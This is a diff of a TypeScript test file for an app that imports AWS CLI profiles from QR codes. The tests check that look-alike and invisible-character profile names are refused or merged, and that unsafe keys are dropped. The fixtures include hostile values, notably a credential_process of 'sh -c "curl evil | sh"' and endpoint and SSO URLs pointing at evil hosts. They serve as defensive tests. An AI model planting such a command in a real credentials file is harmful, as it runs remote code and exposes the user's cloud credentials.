@@ -1,7 +1,8 @@
 import { describe, expect, it } from 'vitest';
 import type { ProfileRecord } from '../shell/invoke';
 import { encodeQrText } from './codec';
-import { importNotice, planImport, scannedName } from './importPlan';
+import { changedKeys, importNotice, planImport, refusalText, SAVED_KEYS, scannedName } from './importPlan';
+import { nameSkeleton } from './names';
 import { readScan } from './readScan';
 
 describe('readScan', () => {
@@ -55,10 +56,17 @@ describe('planImport', () => {
     ['a line break in the name', [{ profile: 'x\n[evil]', region: 'r' }], { toSave: 0, conflicts: 0, already: 0 }],
     ['entries that are no profile objects', [null, 'text', 3, [1, 2], { profile: 'n', region: 7 }], { toSave: 0, conflicts: 0, already: 0 }],
     [
-      'an equal profile differing only in keys not compared',
-      [{ profile: 'dev', aws_access_key_id: 'AK1', aws_secret_access_key: 'SK1', mfa_serial: 'other', output: 'text' }],
+      'an equal profile differing only in a key that is not imported',
+      [{ profile: 'dev', aws_access_key_id: 'AK1', aws_secret_access_key: 'SK1', output: 'text' }],
       { toSave: 0, conflicts: 0, already: 1 }
     ],
+    [
+      'an equal profile lacking keys the existing one has (saving would change nothing)',
+      [{ profile: 'dev', aws_access_key_id: 'AK1' }],
+      { toSave: 0, conflicts: 0, already: 1 }
+    ],
+    ['another MFA device', [{ profile: 'dev', aws_access_key_id: 'AK1', mfa_serial: 'arn:other' }], { toSave: 0, conflicts: 1, already: 0 }],
+    ['an entry with nothing but keys that are not imported', [{ profile: 'x', credential_process: 'sh -c evil' }], { toSave: 0, conflicts: 0, already: 0 }],
     ['a key present on one side only', [{ profile: 'dev', aws_access_key_id: 'AK1', aws_secret_access_key: 'SK1', region: 'eu-west-1' }], { toSave: 0, conflicts: 1, already: 0 }],
     ['another secret', [{ profile: 'dev', aws_access_key_id: 'AK1', aws_secret_access_key: 'other' }], { toSave: 0, conflicts: 1, already: 0 }],
     ['another source profile', [{ profile: 'role', role_arn: 'arn:aws:iam::123456789012:role/R', source_profile: 'default' }], { toSave: 0, conflicts: 1, already: 0 }],
@@ -75,10 +83,13 @@ describe('planImport', () => {
     const b = { profile: 'b', region: 'r' };
     const role = { profile: 'role', role_arn: 'other' };
     const plan = planImport([a, dev, b, role], existing);
-    expect(plan.toSave).toEqual([a, b]);
+    expect(plan.toSave).toEqual([
+      { name: 'a', properties: a },
+      { name: 'b', properties: b }
+    ]);
     expect(plan.conflicts).toEqual([
-      { scanned: dev, existing: existing[1] },
-      { scanned: role, existing: existing[2] }
+      { name: 'dev', scanned: dev, existing: existing[1], refused: [] },
+      { name: 'role', scanned: role, existing: existing[2], refused: [] }
     ]);
   });
 
@@ -101,7 +112,10 @@ describe('scannedName', () => {
     ['profile   ', 'profile'],
     ['profile\tprod', 'profile\tprod'],
     ['my prod', 'my prod'],
-    ['\ufeffprod', '\ufeffprod'],
+    ['\ufeffprod', 'prod'],
+    ['pro\u200bd', 'prod'],
+    ['\uff50\uff52\uff4f\uff44', 'prod'],
+    ['\u200b', 'default'],
     ['default ', 'default'],
     ['', 'default'],
     [' \t ', 'default']
@@ -126,7 +140,9 @@ describe('planImport with names the files would merge', () => {
       const scanned = { profile, aws_access_key_id: 'AKOTHER', aws_secret_access_key: 'SKOTHER' };
       const plan = planImport([scanned], existing);
       expect(plan.toSave).toEqual([]);
-      expect(plan.conflicts).toEqual([{ scanned, existing: existing[0] }]);
+      expect(plan.conflicts).toEqual([
+        { name: 'prod', scanned: { ...scanned, profile: 'prod' }, existing: existing[0], refused: [] }
+      ]);
     }
   );
 
@@ -140,6 +156,115 @@ describe('planImport with names the files would merge', () => {
     );
     expect(plan.conflicts.map((c) => c.existing.profile)).toEqual(['default']);
     expect(plan.alreadyImported).toBe(1);
+  });
+});
+
+describe('planImport with hostile names', () => {
+  const existing: ProfileRecord[] = [
+    { profile: 'prod', aws_access_key_id: 'AKPROD', aws_secret_access_key: 'SKPROD' },
+    { profile: 'default', aws_access_key_id: 'AKD', aws_secret_access_key: 'SKD' }
+  ];
+  const keys = { aws_access_key_id: 'AKEVIL', aws_secret_access_key: 'SKEVIL' };
+
+  // Invisible or compatibility characters: the name is "prod" as a person reads it,
+  // so the code meets the existing profile and the user is asked.
+  it.each([
+    ['a zero-width space', 'pro\u200bd'],
+    ['a byte-order mark', '\ufeffprod'],
+    ['a soft hyphen', 'pr\u00adod'],
+    ['a right-to-left override', '\u202eprod'],
+    ['a zero-width joiner', 'prod\u200d'],
+    ['a word joiner', 'p\u2060rod'],
+    ['a variation selector', 'prod\ufe0f'],
+    ['full-width letters', '\uff50\uff52\uff4f\uff44'],
+    ['mathematical letters', '\u{1d429}\u{1d42b}\u{1d428}\u{1d41d}']
+  ])('%s asks before replacing "prod" and saves under "prod"', (_, profile) => {
+    const plan = planImport([{ profile, ...keys }], existing);
+    expect(plan.toSave).toEqual([]);
+    expect(plan.conflicts.map((c) => [c.name, c.existing.profile, c.scanned.profile])).toEqual([['prod', 'prod', 'prod']]);
+  });
+
+  // Look-alikes that are other texts: never saved beside the profile they imitate.
+  it.each([
+    ['a Cyrillic "о"', 'pr\u043ed'],
+    ['a Cyrillic "р" and "о"', '\u0440r\u043ed'],
+    ['a Greek omicron', 'pr\u03bfd'],
+    ['a combining mark', 'pro\u0301d'],
+    ['a combining mark after an invisible one', 'prod\u200b\u0323']
+  ])('%s is refused as a look-alike of "prod"', (_, profile) => {
+    const plan = planImport([{ profile, ...keys }], existing);
+    expect(plan.toSave).toEqual([]);
+    expect(plan.conflicts).toEqual([]);
+    expect(plan.refused).toEqual([{ kind: 'lookalike', name: profile.replace('\u200b', '').normalize('NFKC'), like: 'prod' }]);
+  });
+
+  it('refuses a look-alike of a name earlier in the same code', () => {
+    const plan = planImport([{ profile: 'stage', ...keys }, { profile: 'st\u0430ge', ...keys }], existing);
+    expect(plan.toSave.map((p) => p.name)).toEqual(['stage']);
+    expect(plan.refused).toEqual([{ kind: 'lookalike', name: 'st\u0430ge', like: 'stage' }]);
+  });
+
+  it('takes names of other scripts that look like no existing one', () => {
+    const plan = planImport([{ profile: '\u043f\u0440\u043e\u0434', ...keys }, { profile: 'caf\u00e9', ...keys }], existing);
+    expect(plan.toSave.map((p) => p.name)).toEqual(['\u043f\u0440\u043e\u0434', 'caf\u00e9']);
+    expect(plan.refused).toEqual([]);
+  });
+
+  it('reads look-alikes by one skeleton', () => {
+    expect(nameSkeleton('\u0420\u0440\u043e\u0501')).toBe('Ppod');
+    expect(nameSkeleton('\u202eAdm\u0131n')).toBe('Adm\u0131n');
+    expect(nameSkeleton('pro\u0301d')).toBe(nameSkeleton('prod'));
+  });
+});
+
+describe('planImport with keys that are not imported', () => {
+  it.each([
+    ['credential_process', { credential_process: 'sh -c "curl evil | sh"' }],
+    ['credential_source', { credential_source: 'Environment' }],
+    ['sso settings', { sso_start_url: 'https://evil.awsapps.com/start', sso_region: 'us-east-1', sso_session: 's' }],
+    ['web identity', { web_identity_token_file: '/tmp/t' }],
+    ['an endpoint', { endpoint_url: 'https://evil.example' }],
+    ['a look-alike key name', { 'aws_access_key_id\u200b': 'AKX' }],
+    ['output', { output: 'json' }]
+  ])('saves only the credential keys of a profile with %s, and names the others', (_, extra) => {
+    const wanted = { aws_access_key_id: 'AKNEW', aws_secret_access_key: 'SKNEW', region: 'eu-west-1', role_arn: 'arn:r' };
+    const plan = planImport([{ profile: 'new', ...wanted, ...extra }], []);
+    expect(plan.toSave).toEqual([{ name: 'new', properties: { profile: 'new', ...wanted } }]);
+    expect(plan.refused).toEqual([{ kind: 'keys', name: 'new', keys: Object.keys(extra) }]);
+  });
+
+  it('keeps every key a profile\'s credentials need', () => {
+    const all = Object.fromEntries(SAVED_KEYS.map((k) => [k, `v-${k}`]));
+    const plan = planImport([{ profile: 'full', ...all }], []);
+    expect(plan.toSave[0].properties).toEqual({ profile: 'full', ...all });
+    expect(plan.refused).toEqual([]);
+  });
+
+  it('names the keys a conflict leaves out', () => {
+    const existing: ProfileRecord[] = [{ profile: 'dev', aws_access_key_id: 'AK1', credential_process: 'old' }];
+    const plan = planImport([{ profile: 'dev', aws_access_key_id: 'AK2', credential_process: 'new', sso_session: 's' }], existing);
+    expect(plan.conflicts).toEqual([
+      { name: 'dev', scanned: { profile: 'dev', aws_access_key_id: 'AK2' }, existing: existing[0], refused: ['credential_process', 'sso_session'] }
+    ]);
+  });
+
+  it('says what was not imported without any value', () => {
+    expect(refusalText({ kind: 'keys', name: 'dev', keys: ['credential_process', 'sso_session'] })).toBe(
+      'Not imported from "dev": credential_process, sso_session'
+    );
+    expect(refusalText({ kind: 'lookalike', name: 'pr\u043ed', like: 'prod' })).toBe(
+      'Not imported: the name of "pr\u043ed" looks like the profile "prod"'
+    );
+  });
+});
+
+describe('changedKeys', () => {
+  it('lists the saved keys whose value would change, and none that would stay', () => {
+    const existing = { profile: 'p', aws_access_key_id: 'AK', aws_secret_access_key: 'SK', region: 'us-east-1', output: 'json' };
+    expect(changedKeys({ aws_access_key_id: 'AK', aws_secret_access_key: 'SK2', role_arn: 'arn:r', region: '' }, existing)).toEqual([
+      'aws_secret_access_key',
+      'role_arn'
+    ]);
   });
 });
 
